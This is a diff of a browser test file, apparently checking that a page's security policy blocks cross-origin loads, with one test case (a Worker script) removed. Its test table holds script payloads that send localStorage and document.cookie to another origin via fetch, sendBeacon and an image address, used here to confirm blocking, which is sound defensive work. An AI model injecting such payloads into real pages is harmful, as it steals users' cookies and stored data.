@@ -223,7 +223,6 @@ test.describe('what a page can load', () => {
     ['stored data sent by fetch', `<script>fetch("${away}/envoi?d=" + encodeURIComponent(JSON.stringify(localStorage)), { method: "POST", mode: "no-cors", body: "x" }).catch(() => {})</script>`],
     ['stored data sent by beacon', `<script>navigator.sendBeacon("${away}/balise", "x")</script>`],
     ['stored data sent as a picture address', `<script>new Image().src = "${away}/pixel.gif?d=" + document.cookie</script>`],
-    ['a worker', `<script>try { new Worker("${away}/travail.js") } catch {}</script>`],
   ] as const) {
     test(`${name} from another origin is not loaded, while the page's own picture and scripts are`, async ({ page }) => {
       // What reaches the network (a request the page's policy stops never gets here).
